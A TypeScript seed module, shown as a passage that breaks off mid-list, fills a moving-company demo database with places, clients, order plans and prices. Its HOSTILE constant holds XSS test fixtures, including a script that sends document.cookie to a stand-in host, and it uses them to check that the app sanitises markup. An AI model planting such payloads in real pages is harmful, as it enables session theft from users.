/*
 * Fills a database with demo data: companies, movers, vehicles, accounts, orders with their
 * signatures and payments, and on request a block of benchmark orders. The orders start as short
 * plans in ORVA, PIV and MOVING_DAY, with days counted from today; seedDemo expands each plan with
 * the reference tables above and inserts it, all in one transaction that first resets the
 * database. Phone numbers, prices, order numbers and optional details come from one shared seeded
 * generator, so adding, removing or moving a draw changes the values drawn after it. Password
 * hashes and document keys come from real randomness and differ at each run. Run directly, the
 * module resets the configured database; imported, it does nothing by itself.
 */
import { join, resolve } from 'node:path';
import type { Stream } from './categories';
import { type NewCommande, OrvaDb, type Statut } from './db';
import { addDays, frenchHour, isoDate } from './format';
import { hashPassword, newDocumentKey } from './security';

/** Password of every demo account; a demo value, overridden by ORVA_DEMO_PASSWORD. */
export const DEMO_PASSWORD = 'orva-demo';

/**
 * seedDemo makes one hash per entry and takes them apart by position, so a new account needs its
 * own name at the same place in that list, and its own insertPartner call.
 */
export const DEMO_ACCOUNTS = {
  admin: 'admin@orva-demo.fr',
  gerant: 'gerant@orva-demo.fr',
  equipier: 'equipier@orva-demo.fr',
  interne: 'interne@orva-demo.fr',
  maintenance: 'maintenance@orva-demo.fr',
  ancienneVersion: 'ancienne-version@orva-demo.fr',
  documentsPerimes: 'documents-perimes@orva-demo.fr',
} as const;

/** The benchmark orders: ORVA stream, category 1 ("Confirmé") of admin@orva-demo.fr. */
export const BENCH_ORDER_COUNT = 2000;
/**
 * The benchmark numbers run from 300001 to 302000, well above the numbers given to the planned
 * orders, so the two groups cannot collide.
 */
export const BENCH_FIRST_ID = 300_001;

/**
 * With no options at all, the data is built around the current time, with the default password and
 * without benchmark orders.
 */
export interface SeedOptions {
  /** The day the data is made for; orders are placed around it. */
  now?: Date;
  /**
   * Replaced by DEMO_PASSWORD when left undefined; every demo account gets this same password.
   */
  password?: string;
  /** Adds the benchmark orders. */
  bench?: boolean;
}

/**
 * What was inserted, for the caller to report; the command line prints it.
 */
export interface SeedSummary {
  /**
   * Sum of both streams, moving-day orders included and benchmark orders left out.
   */
  orders: number;
  ordersByStream: Record<Stream, number>;
  benchOrders: number;
}

// ----- reference data ------------------------------------------------------------------------

interface Lieu {
  /**
   * Also serves to decide whether two places lie in the same town, as for the second parking
   * permit, so the two Paris entries must keep the same spelling.
   */
  ville: string;
  /**
   * Kept as text because a leading zero counts: '06000' would shrink to 6000 as a number.
   */
  cp: string;
  rue: string;
  /**
   * Latitude and longitude are decimal degrees, negative to the west, as roadKm expects.
   */
  lat: number;
  lon: number;
}

/**
 * The check with satisfies keeps the literal keys, so a mistyped town in a plan fails to compile.
 * Benchmark orders walk through these entries in order, so a new or moved entry changes their
 * destinations.
 */
const LIEUX = {
  paris11: { ville: 'Paris', cp: '75011', rue: '18 rue Oberkampf', lat: 48.864, lon: 2.37 },
  paris15: { ville: 'Paris', cp: '75015', rue: '112 rue de la Convention', lat: 48.84, lon: 2.292 },
  boulogne: {
    ville: 'Boulogne-Billancourt',
    cp: '92100',
    rue: '27 avenue Jean-Baptiste Clément',
    lat: 48.838,
    lon: 2.24,
  },
  versailles: {
    ville: 'Versailles',
    cp: '78000',
    rue: '9 rue de la Paroisse',
    lat: 48.806,
    lon: 2.13,
  },
  lille: { ville: 'Lille', cp: '59000', rue: '3 rue Nationale', lat: 50.637, lon: 3.063 },
  rouen: { ville: 'Rouen', cp: '76000', rue: '45 rue du Gros-Horloge', lat: 49.441, lon: 1.09 },
  caen: { ville: 'Caen', cp: '14000', rue: '14 rue Écuyère', lat: 49.183, lon: -0.37 },
  rennes: { ville: 'Rennes', cp: '35000', rue: '6 quai Lamartine', lat: 48.112, lon: -1.681 },
  nantes: { ville: 'Nantes', cp: '44000', rue: '21 quai de la Fosse', lat: 47.211, lon: -1.566 },
  angers: { ville: 'Angers', cp: '49000', rue: '30 rue Saint-Aubin', lat: 47.47, lon: -0.553 },
  tours: { ville: 'Tours', cp: '37000', rue: '58 rue Nationale', lat: 47.394, lon: 0.684 },
  orleans: { ville: 'Orléans', cp: '45000', rue: '12 rue de Bourgogne', lat: 47.902, lon: 1.909 },
  bordeaux: {
    ville: 'Bordeaux',
    cp: '33000',
    rue: '15 cours de l’Intendance',
    lat: 44.842,
    lon: -0.576,
  },
  toulouse: {
    ville: 'Toulouse',
    cp: '31000',
    rue: '9 rue d’Alsace-Lorraine',
    lat: 43.604,
    lon: 1.444,
  },
  montpellier: {
    ville: 'Montpellier',
    cp: '34000',
    rue: '4 rue de la Loge',
    lat: 43.611,
    lon: 3.877,
  },
  marseille: { ville: 'Marseille', cp: '13006', rue: '7 rue Paradis', lat: 43.292, lon: 5.377 },
  aix: { ville: 'Aix-en-Provence', cp: '13100', rue: '22 cours Mirabeau', lat: 43.527, lon: 5.447 },
  nice: { ville: 'Nice', cp: '06000', rue: '10 rue de France', lat: 43.697, lon: 7.265 },
  lyon2: { ville: 'Lyon', cp: '69002', rue: '35 rue de la République', lat: 45.76, lon: 4.835 },
  lyon3: { ville: 'Lyon', cp: '69003', rue: '42 cours Lafayette', lat: 45.763, lon: 4.852 },
  lyon5: { ville: 'Lyon', cp: '69005', rue: '8 rue Saint-Jean', lat: 45.762, lon: 4.827 },
  lyon6: { ville: 'Lyon', cp: '69006', rue: '71 boulevard des Belges', lat: 45.771, lon: 4.852 },
  lyon7: { ville: 'Lyon', cp: '69007', rue: '120 avenue Jean Jaurès', lat: 45.742, lon: 4.841 },
  lyon8: { ville: 'Lyon', cp: '69008', rue: '5 avenue des Frères Lumière', lat: 45.745, lon: 4.87 },
  villeurbanne: {
    ville: 'Villeurbanne',
    cp: '69100',
    rue: '88 cours Émile Zola',
    lat: 45.77,
    lon: 4.88,
  },
  stetienne: {
    ville: 'Saint-Étienne',
    cp: '42000',
    rue: '19 rue des Martyrs de Vingré',
    lat: 45.439,
    lon: 4.387,
  },
  grenoble: { ville: 'Grenoble', cp: '38000', rue: '2 place Grenette', lat: 45.19, lon: 5.727 },
  annecy: { ville: 'Annecy', cp: '74000', rue: '16 rue Royale', lat: 45.9, lon: 6.125 },
  clermont: {
    ville: 'Clermont-Ferrand',
    cp: '63000',
    rue: '11 rue des Gras',
    lat: 45.778,
    lon: 3.086,
  },
  dijon: { ville: 'Dijon', cp: '21000', rue: '40 rue de la Liberté', lat: 47.322, lon: 5.038 },
  strasbourg: { ville: 'Strasbourg', cp: '67000', rue: '5 place Kléber', lat: 48.583, lon: 7.746 },
  metz: { ville: 'Metz', cp: '57000', rue: '24 rue Serpenoise', lat: 49.118, lon: 6.175 },
} satisfies Record<string, Lieu>;

type LieuKey = keyof typeof LIEUX;

/**
 * Handed out in turn across all plans, starting again at the top after 40 names. Inserting a name
 * shifts the clients of the orders that follow.
 */
const CLIENTS: readonly [string, string][] = [
  ['Camille', 'Durand'],
  ['Julien', 'Lefebvre'],
  ['Sophie', 'Mercier'],
  ['Nicolas', 'Fontaine'],
  ['Émilie', 'Rousseau'],
  ['Thomas', 'Chevalier'],
  ['Claire', 'Blanchard'],
  ['Antoine', 'Gauthier'],
  ['Léa', 'Perrin'],
  ['Hugo', 'Morel'],
  ['Manon', 'Girard'],
  ['Maxime', 'André'],
  ['Chloé', 'Lambert'],
  ['Alexandre', 'Bonnet'],
  ['Inès', 'François'],
  ['Romain', 'Martinez'],
  ['Sarah', 'Legrand'],
  ['Quentin', 'Garnier'],
  ['Pauline', 'Faure'],
  ['Mathieu', 'Roussel'],
  ['Laura', 'Clément'],
  ['Benoît', 'Vincent'],
  ['Océane', 'Muller'],
  ['Guillaume', 'Lefèvre'],
  ['Anaïs', 'Boyer'],
  ['Florian', 'Guérin'],
  ['Marion', 'Fournier'],
  ['Jérémy', 'Dumas'],
  ['Lucie', 'Renaud'],
  ['Kévin', 'Barbier'],
  ['Élodie', 'Arnaud'],
  ['Sébastien', 'Roche'],
  ['Justine', 'Picard'],
  ['Damien', 'Caron'],
  ['Mélanie', 'Aubert'],
  ['Adrien', 'Meyer'],
  ['Charlotte', 'Huet'],
  ['Vincent', 'Brun'],
  ['Amandine', 'Masson'],
  ['Yannick', 'Marchand'],
];

/**
 * The factor scales the base and distance share of the price; the label becomes the order's
 * service name. Without a formula a plan counts as standard, factor 1.
 */
const FORMULES = {
  eco: { type: 'Déménagement Formule Économique', facteur: 0.85 },
  standard: { type: 'Déménagement Formule Standard', facteur: 1 },
  confort: { type: 'Déménagement Formule Confort', facteur: 1.25 },
  luxe: { type: 'Déménagement Formule Luxe', facteur: 1.6 },
  piano: { type: 'Transport de piano droit', facteur: 0.7 },
} as const;

type Formule = keyof typeof FORMULES;

/**
 * Plans refer to these by index in their piv field, so append new ones at the end: a reordering
 * would silently change what existing orders are about.
 */
const PIV_TYPES = [
  'Livraison et installation d’électroménager',
  'Montage de meubles en kit',
  'Débarras de cave',
  'Manutention lourde (coffre-fort)',
  'Transfert de mobilier de bureau',
  'Enlèvement d’encombrants',
] as const;

/**
 * Each entry has about a 60 % chance of being listed, with at most six kept, in this order.
 * Quantities fall between min and max, both included. The last entry has 0 for both, so it yields
 * a line with quantity 0, and it shows when fewer than six earlier ones were kept.
 */
const CONTENU: readonly { libelle: string; min: number; max: number; plus?: string }[] = [
  { libelle: 'Cartons standard', min: 15, max: 40 },
  { libelle: 'Cartons livres', min: 5, max: 20 },
  { libelle: 'Penderies cartonnées', min: 2, max: 5 },
  { libelle: 'Armoire 2 portes', min: 1, max: 2 },
  { libelle: 'Canapé 3 places', min: 1, max: 1 },
  { libelle: 'Lit double à démonter', min: 1, max: 2 },
  { libelle: 'Lave-linge', min: 1, max: 1 },
  { libelle: 'Réfrigérateur américain', min: 1, max: 1 },
  { libelle: 'Table et chaises', min: 1, max: 1, plus: ' lot' },
  { libelle: 'Volume total estimé', min: 12, max: 45, plus: ' m³' },
  { libelle: 'Plantes vertes', min: 0, max: 0 },
];

/**
 * Used for stream 1 orders without a quote, which get up to four of them in place of the contents
 * and preparation lists.
 */
const OPTIONS = [
  'Fourniture de 20 cartons',
  'Démontage et remontage du mobilier',
  'Emballage de la vaisselle',
  'Housses de protection pour matelas',
  'Monte-meubles extérieur',
  'Garde-meubles 1 mois',
  'Assurance ad valorem',
] as const;

/**
 * HTML fragments, formatting tags included, drawn separately for the departure and the arrival.
 * Changing the number of entries changes which one a given draw selects.
 */
const INFOS_LIEU = [
  '<b>Étage :</b> 3<br><b>Ascenseur :</b> non<br><b>Portage :</b> environ 15 m',
  '<b>Étage :</b> rez-de-chaussée<br><b>Accès camion :</b> oui',
  '<b>Étage :</b> 5<br><b>Ascenseur :</b> oui (4 personnes)<ul><li>Cave à vider</li><li>Grenier accessible par trappe</li></ul>',
  '<b>Maison</b> avec jardin<br>Stationnement possible dans l’allée',
  '<b>Étage :</b> 2<br><b>Ascenseur :</b> non<ul><li>Escalier étroit</li><li>Digicode 4521B</li></ul>',
];

/**
 * The empty entry is deliberate data: it gives some orders no comment for a place.
 */
const COMMENTAIRES_LIEU = [
  'Accès par la cour intérieure, sonner chez le gardien.',
  'Rue en sens unique, prévoir de se garer sur la place voisine.',
  'Le client sera présent dès 7h30.',
  'Parking souterrain limité à 1,90 m.',
  '',
];

const NOTICES = [
  '<p><b>Formule Confort :</b> emballage du fragile par nos soins.</p><ul><li>Protection des sols et des portes</li><li>Démontage et remontage du mobilier</li></ul>',
  '<p>Le client emballe ses cartons. <b>Vérifier</b> la fermeture de chaque carton avant chargement.</p>',
  '<p><b>Important :</b> objets de valeur déclarés (tableaux, miroir ancien).<br>Prévoir des couvertures supplémentaires.</p>',
  '<ul><li>Prévoir sangles et diable</li><li>Plans de l’accès envoyés au client</li></ul>',
];

/** Markup the app must neutralise, next to ordinary formatting. */
const HOSTILE = {
  departInfo: '<b>Étage :</b> 2<br><script>alert("depart_info")</script><b>Ascenseur :</b> oui',
  arriveeInfo:
    '<img src=x onerror="alert(\'arrivee_info\')"><b>Accès poids lourds</b> : <a href="javascript:alert(\'lien\')">voir le plan</a><ul><li>Digicode 1984</li></ul>',
  notice:
    '<p><b>Notice :</b> matériel fragile.</p><iframe src="https://exemple.invalid/piege" width="300" height="200"></iframe><ul><li>Prévoir des sangles</li></ul>',
  preparation:
    'Cartons livrés <b>lundi</b><br><script>document.location="https://exemple.invalid/?c="+document.cookie</script>',
};

// ----- helpers ---------------------------------------------------------------------------------

/** A small deterministic generator, so the demo is the same after every reset. */
function prng(seed: number): () => number {
  // Brings the seed into the unsigned 32-bit range that the steps below work in.
  let a = seed >>> 0;
  return () => {
    // The increment is odd, so the state passes through all 2^32 values before it repeats.
    a = (a + 0x6d2b79f5) >>> 0;
    let t = a;
    // Math.imul multiplies in 32 bits; an ordinary product could exceed what a double holds
    // exactly and lose its low bits. The "| 1" keeps the multiplier odd.
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    // The shift by 0 makes the value unsigned, and dividing by 2^32 gives a number from 0 up to
    // but not including 1. That is why Math.floor(rand() * n) stays a valid index of a list of n
    // entries.
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

/**
 * Estimates a driving distance in whole kilometres: the great-circle distance by the haversine
 * formula, lengthened by 28 % for the road. From paris11 to lyon3 it finds about 392 km in a
 * straight line, hence 502.
 */
function roadKm(a: Lieu, b: Lieu, rand: () => number): number {
  const rad = (d: number) => (d * Math.PI) / 180;
  // The haversine term, between 0 and 1: the squared half-angle sines of the latitude and
  // longitude gaps, the second weighted by the cosines of both latitudes.
  const h =
    Math.sin(rad(b.lat - a.lat) / 2) ** 2 +
    Math.cos(rad(a.lat)) * Math.cos(rad(b.lat)) * Math.sin(rad(b.lon - a.lon) / 2) ** 2;
  const crow = 6371 * 2 * Math.asin(Math.sqrt(h));
  // Places less than 3 km apart would give a distance close to zero, so they get a drawn 4 to 12
  // km. A number is drawn in that case alone, so moving a town's coordinates across the limit also
  // shifts the later draws.
  return crow < 3 ? 4 + Math.floor(rand() * 9) : Math.round(crow * 1.28);
}

/**
 * Rounds to two decimals, so that products such as a price times 1.2 carry no floating-point tail
 * into the database.
 */
const money = (n: number) => Math.round(n * 100) / 100;

/**
 * Takes five draws: one for the 06 or 07 prefix, then one for each pair of digits. The prefix
 * fills the first three characters with its space, which build relies on when it cuts them off to
 * make a landline number.
 */
function portable(rand: () => number): string {
  const pair = () => String(Math.floor(rand() * 100)).padStart(2, '0');
  return `0${rand() < 0.5 ? 6 : 7} ${pair()} ${pair()} ${pair()} ${pair()}`;
}

/**
 * Decomposes accented letters, drops the accents, then joins what remains with hyphens: "Émilie"
 * gives "emilie". It builds the local part of the e-mail addresses.
 */
function slug(s: string): string {
  return s
    .normalize('NFD')
    .replace(/[\u0300-\u036f]/g, '')
    .toLowerCase()
    .replace(/[^a-z]+/g, '-')
    .replace(/^-+|-+$/g, '');
}

// ----- the orders ------------------------------------------------------------------------------

type Holder = 'martin' | 'lefevre' | 'orvalis';
/**
 * These names are the keys of the mover table in seedDemo. The type does not tie a mover to a
 * company, so a plan's crew has to be chosen from its holder's own movers by hand.
 */
type Mover = 'kevin' | 'sofiane' | 'thomas' | 'mehdi' | 'bruno' | 'nicolas' | 'yanis';

/**
 * The short form of an order. What a plan leaves out is filled in by build, from a default or from
 * a draw, so supplying a field such as heure also removes a draw and shifts the ones after it.
 */
interface OrderPlan {
  /**
   * Anything but 'ouverte' counts as held and gets a validation date and a validated price,
   * cancelled orders included.
   */
  statut: Statut;
  /**
   * Days from the day of the seed: 0 is today, -3 three days ago, 12 in twelve days.
   */
  jour: number;
  de: LieuKey;
  vers: LieuKey;
  /**
   * Read for stream 1 alone, where it sets the service name and the price factor.
   */
  formule?: Formule;
  /**
   * Index into PIV_TYPES, read for stream 2; the first type is used when it is missing.
   */
  piv?: number;
  /**
   * Left out, it means 1 in stream 1; stream 2 gets 0 whatever stands here. With 1 the order has
   * contents and preparation steps, with 0 in stream 1 it has options.
   */
  devis?: 0 | 1;
  /**
   * When missing, one of four starting hours is drawn.
   */
  heure?: string;
  /**
   * The company that has the order. It also settles which account validated it and which vehicles
   * it can use; without one, all three stay empty.
   */
  holder?: Holder;
  /**
   * The companies the order is offered to; the plans give it to open orders, the held ones name a
   * holder.
   */
  offre?: readonly Holder[];
  /**
   * A trailing "?" marks a mover who has not confirmed yet: 'kevin?' is stored as the same mover
   * as 'kevin', with validation false.
   */
  equipe?: readonly (Mover | `${Mover}?`)[];
  /**
   * Sets the automatic validation ceiling to exactly the computed price; otherwise the order has
   * none.
   */
  auto?: boolean;
  /**
   * Amount of a bid entered by the martin company's admin account and dated the evening before the
   * seed.
   */
  enchere?: number;
  /**
   * Swaps the ordinary place details, notice and first preparation step of a stream 1 order for
   * the HOSTILE fragments, to exercise the app's handling of such markup. The preparation text
   * needs a quote as well.
   */
  hostile?: boolean;
  /**
   * Loading takes place on the order's day and delivery on the next; a permit for the arrival
   * address then carries the second date.
   */
  deuxJours?: boolean;
  /**
   * Gives a permit for the departure address, and one for the arrival whenever the towns differ.
   * Within one town the second permit depends on a draw.
   */
  parking?: boolean;
  /**
   * Leaves the mobile number empty and forces a landline, so the client can still be reached by
   * phone.
   */
  sansPortable?: boolean;
  /** Past, not closed: which waybill parts are signed. */
  signe?: 'client' | 'both';
  /**
   * The payment mode, 1 for a card link, 2 for a cheque, 3 for cash. A payment row is written for
   * stream 1 alone, and mode 1 brings the amount left to pay down to zero.
   */
  paiement?: 1 | 2 | 3;
  /**
   * Forces a distance of 0 for work done at one address, in place of the 4 to 12 km that roadKm
   * would draw.
   */
  km0?: boolean;
}

const BOTH: readonly Holder[] = ['martin', 'lefevre'];

/**
 * The position of a plan matters: it decides the client's name, the vehicle and the landline
 * prefix, and through the shared generator it affects the later plans too. Adding one at the end
 * disturbs the fewest orders, though PIV and MOVING_DAY still shift.
 */
const ORVA: readonly OrderPlan[] = [
  // Open, offered to both franchises: "first administrator wins".
  {
    statut: 'ouverte',
    jour: 3,
    de: 'paris11',
    vers: 'lyon3',
    formule: 'confort',
    offre: BOTH,
    auto: true,
    hostile: true,
    parking: true,
  },
  {
    statut: 'ouverte',
    jour: 5,
    de: 'lyon6',
    vers: 'villeurbanne',
    formule: 'standard',
    devis: 0,
    offre: BOTH,
    enchere: 350,
  },
  {
    statut: 'ouverte',
    jour: 7,
    de: 'bordeaux',
    vers: 'toulouse',
    formule: 'eco',
    offre: BOTH,
    auto: true,
  },
  {
    statut: 'ouverte',
    jour: 9,
    de: 'lille',
    vers: 'paris15',
    formule: 'luxe',
    offre: BOTH,
    deuxJours: true,
  },
  {
    statut: 'ouverte',
    jour: 10,
    de: 'nantes',
    vers: 'rennes',
    formule: 'standard',
    devis: 0,
    offre: ['martin'],
  },
  {
    statut: 'ouverte',
    jour: 12,
    de: 'grenoble',
    vers: 'annecy',
    formule: 'piano',
    offre: ['lefevre'],
  },
  {
    statut: 'ouverte',
    jour: 14,
    de: 'marseille',
    vers: 'aix',
    formule: 'confort',
    offre: BOTH,
    auto: true,
    deuxJours: true,
  },
  {
    statut: 'ouverte',
    jour: 16,
    de: 'strasbourg',
    vers: 'metz',
    formule: 'eco',
    devis: 0,
    offre: BOTH,
  },
  {
    statut: 'ouverte',
    jour: 2,
    de: 'versailles',
    vers: 'boulogne',
    formule: 'standard',
    offre: BOTH,
    auto: true,
    sansPortable: true,
  },
  {
    statut: 'ouverte',
    jour: 18,
    de: 'montpellier',
    vers: 'nice',
    formule: 'confort',
    devis: 0,
    offre: BOTH,
  },
  { statut: 'ouverte', jour: 21, de: 'tours', vers: 'angers', formule: 'standard', offre: BOTH },
  {
    statut: 'ouverte',
    jour: 4,
    de: 'rennes',
    vers: 'caen',
    formule: 'eco',
    offre: BOTH,
    auto: true,
  },
  // Déménagements Martin.
  {
    statut: 'validee',
    holder: 'martin',
    jour: 2,
    de: 'lyon3',
    vers: 'lyon7',
    formule: 'standard',
    equipe: ['kevin?', 'sofiane'],
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 4,
    de: 'villeurbanne',
    vers: 'grenoble',
    formule: 'confort',
    equipe: ['kevin'],
    hostile: true,
    parking: true,
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 6,
    de: 'lyon2',
    vers: 'stetienne',
    formule: 'eco',
    devis: 0,
    equipe: ['kevin?'],
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 8,
    de: 'annecy',
    vers: 'lyon6',
    formule: 'luxe',
    equipe: ['kevin', 'thomas'],
    deuxJours: true,
    parking: true,
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 11,
    de: 'dijon',
    vers: 'lyon3',
    formule: 'standard',
    devis: 0,
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 20,
    de: 'lyon7',
    vers: 'marseille',
    formule: 'confort',
    equipe: ['kevin?'],
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'lyon6',
    vers: 'villeurbanne',
    formule: 'standard',
    equipe: ['kevin', 'sofiane'],
    hostile: true,
    parking: true,
    heure: '08:00',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'lyon3',
    vers: 'lyon5',
    formule: 'eco',
    devis: 0,
    equipe: ['kevin'],
    sansPortable: true,
    heure: '13:30',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'villeurbanne',
    vers: 'lyon2',
    formule: 'confort',
    equipe: ['sofiane', 'thomas'],
    parking: true,
    heure: '09:00',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: -1,
    de: 'lyon5',
    vers: 'lyon8',
    formule: 'standard',
    equipe: ['kevin'],
    signe: 'client',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: -3,
    de: 'grenoble',
    vers: 'lyon3',
    formule: 'confort',
    equipe: ['kevin', 'sofiane'],
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: -2,
    de: 'lyon8',
    vers: 'villeurbanne',
    formule: 'eco',
    devis: 0,
    equipe: ['thomas'],
    signe: 'both',
    paiement: 3,
  },
  {
    statut: 'cloturee',
    holder: 'martin',
    jour: -6,
    de: 'lyon2',
    vers: 'clermont',
    formule: 'standard',
    equipe: ['kevin'],
    paiement: 1,
  },
  {
    statut: 'cloturee',
    holder: 'martin',
    jour: -10,
    de: 'lyon6',
    vers: 'lyon3',
    formule: 'eco',
    devis: 0,
    equipe: ['kevin', 'thomas'],
    paiement: 2,
  },
  {
    statut: 'cloturee',
    holder: 'martin',
    jour: -15,
    de: 'annecy',
    vers: 'grenoble',
    formule: 'confort',
    equipe: ['sofiane'],
    paiement: 3,
  },
  {
    statut: 'annulee',
    holder: 'martin',
    jour: 9,
    de: 'lyon3',
    vers: 'dijon',
    formule: 'standard',
    devis: 0,
  },
  // Transports Lefèvre.
  {
    statut: 'validee',
    holder: 'lefevre',
    jour: 3,
    de: 'paris11',
    vers: 'versailles',
    formule: 'standard',
    equipe: ['mehdi'],
  },
  {
    statut: 'validee',
    holder: 'lefevre',
    jour: 8,
    de: 'boulogne',
    vers: 'orleans',
    formule: 'confort',
    equipe: ['mehdi?', 'bruno'],
  },
  {
    statut: 'validee',
    holder: 'lefevre',
    jour: 15,
    de: 'paris15',
    vers: 'rouen',
    formule: 'eco',
    devis: 0,
  },
  {
    statut: 'validee',
    holder: 'lefevre',
    jour: 0,
    de: 'paris11',
    vers: 'paris15',
    formule: 'standard',
    equipe: ['mehdi', 'bruno'],
    parking: true,
    heure: '08:30',
  },
  {
    statut: 'validee',
    holder: 'lefevre',
    jour: -2,
    de: 'versailles',
    vers: 'paris11',
    formule: 'luxe',
    equipe: ['bruno'],
  },
  {
    statut: 'cloturee',
    holder: 'lefevre',
    jour: -8,
    de: 'paris15',
    vers: 'boulogne',
    formule: 'standard',
    devis: 0,
    equipe: ['mehdi'],
    paiement: 1,
  },
  // Orvalis' own crews.
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 1,
    de: 'paris15',
    vers: 'lille',
    formule: 'confort',
    equipe: ['nicolas?', 'yanis'],
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 5,
    de: 'lyon3',
    vers: 'paris11',
    formule: 'luxe',
    equipe: ['nicolas', 'yanis'],
    hostile: true,
    deuxJours: true,
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 13,
    de: 'bordeaux',
    vers: 'nantes',
    formule: 'standard',
    devis: 0,
    equipe: ['nicolas?'],
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 0,
    de: 'paris11',
    vers: 'boulogne',
    formule: 'standard',
    equipe: ['nicolas'],
    parking: true,
    heure: '08:00',
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 0,
    de: 'paris15',
    vers: 'versailles',
    formule: 'eco',
    devis: 0,
    equipe: ['nicolas', 'yanis'],
    heure: '14:00',
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: -1,
    de: 'lille',
    vers: 'paris15',
    formule: 'confort',
    equipe: ['nicolas'],
    signe: 'both',
  },
  {
    statut: 'cloturee',
    holder: 'orvalis',
    jour: -7,
    de: 'paris11',
    vers: 'paris15',
    formule: 'eco',
    equipe: ['nicolas'],
    paiement: 2,
  },
];

/**
 * Expanded after ORVA, with positions counted again from 0. Nearly all the descriptive texts stay
 * empty for this stream, so these plans mostly set the service, the places, the hour and the crew.
 */
const PIV: readonly OrderPlan[] = [
  {
    statut: 'ouverte',
    jour: 2,
    de: 'lyon3',
    vers: 'lyon3',
    piv: 0,
    offre: BOTH,
    km0: true,
    heure: '09:30',
  },
  {
    statut: 'ouverte',
    jour: 4,
    de: 'villeurbanne',
    vers: 'lyon6',
    piv: 1,
    offre: BOTH,
    heure: '14:00',
  },
  {
    statut: 'ouverte',
    jour: 6,
    de: 'lyon7',
    vers: 'lyon8',
    piv: 2,
    offre: ['martin'],
    hostile: true,
    heure: '08:00',
  },
  {
    statut: 'ouverte',
    jour: 9,
    de: 'grenoble',
    vers: 'grenoble',
    piv: 3,
    offre: ['martin'],
    km0: true,
    heure: '10:00',
  },
  {
    statut: 'ouverte',
    jour: 12,
    de: 'lyon2',
    vers: 'villeurbanne',
    piv: 4,
    offre: BOTH,
    heure: '07:30',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 3,
    de: 'lyon6',
    vers: 'lyon6',
    piv: 0,
    equipe: ['kevin'],
    km0: true,
    heure: '10:30',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 5,
    de: 'lyon3',
    vers: 'lyon2',
    piv: 1,
    heure: '09:00',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 7,
    de: 'villeurbanne',
    vers: 'lyon7',
    piv: 5,
    heure: '13:00',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'lyon8',
    vers: 'lyon8',
    piv: 1,
    equipe: ['kevin'],
    km0: true,
    heure: '11:00',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'lyon5',
    vers: 'lyon3',
    piv: 4,
    equipe: ['sofiane'],
    heure: '15:00',
  },
  {
    statut: 'validee',
    holder: 'martin',
    jour: -2,
    de: 'lyon2',
    vers: 'lyon2',
    piv: 2,
    equipe: ['kevin'],
    km0: true,
    heure: '08:30',
    signe: 'client',
  },
  {
    statut: 'cloturee',
    holder: 'martin',
    jour: -9,
    de: 'lyon6',
    vers: 'villeurbanne',
    piv: 3,
    equipe: ['kevin'],
    heure: '10:00',
  },
  {
    statut: 'annulee',
    holder: 'martin',
    jour: 10,
    de: 'lyon3',
    vers: 'lyon3',
    piv: 0,
    km0: true,
    heure: '09:00',
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 2,
    de: 'paris11',
    vers: 'paris11',
    piv: 1,
    equipe: ['nicolas'],
    km0: true,
    heure: '09:00',
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 0,
    de: 'paris15',
    vers: 'boulogne',
    piv: 4,
    equipe: ['nicolas'],
    heure: '10:00',
  },
  {
    statut: 'cloturee',
    holder: 'orvalis',
    jour: -4,
    de: 'boulogne',
    vers: 'boulogne',
    piv: 5,
    equipe: ['nicolas'],
    km0: true,
    heure: '14:30',
  },
  {
    statut: 'validee',
    holder: 'orvalis',
    jour: 8,
    de: 'versailles',
    vers: 'paris15',
    piv: 2,
    equipe: ['nicolas'],
    heure: '08:00',
  },
];

/**
 * Orders kept for walking the moving day from start to end (waybill, payment, photos): validated
 * for Déménagements Martin, crewed, nothing signed or paid yet, at fixed numbers and between towns
 * no other order of their category shares, so that a demo or a test can find them, on the day of
 * the seed.
 */
export const MOVING_DAY_ORDERS = {
  orvaCard: 27001,
  orvaCash: 27002,
  orvaSpare: 27003,
  pivFirst: 87001,
  pivSecond: 87002,
} as const;

/**
 * Expanded last, so that these additions leave the draws of the two tables above untouched. Each
 * entry names its own stream and number, because the list mixes both streams and the numbers must
 * not depend on the generator.
 */
const MOVING_DAY: readonly (OrderPlan & { id: number; flux: Stream })[] = [
  {
    id: MOVING_DAY_ORDERS.orvaCard,
    flux: 1,
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'dijon',
    vers: 'villeurbanne',
    formule: 'standard',
    equipe: ['kevin', 'sofiane'],
    heure: '08:00',
  },
  {
    id: MOVING_DAY_ORDERS.orvaCash,
    flux: 1,
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'clermont',
    vers: 'lyon6',
    formule: 'confort',
    equipe: ['kevin'],
    heure: '10:00',
  },
  {
    id: MOVING_DAY_ORDERS.orvaSpare,
    flux: 1,
    statut: 'validee',
    holder: 'martin',
    jour: 0,
    de: 'stetienne',
    vers: 'villeurbanne',
    formule: 'eco',
    devis: 0,
    equipe: ['kevin', 'thomas'],
    heure: '14:00',
  },
  {
    id: MOVING_DAY_ORDERS.pivFirst,
    flux: 2,
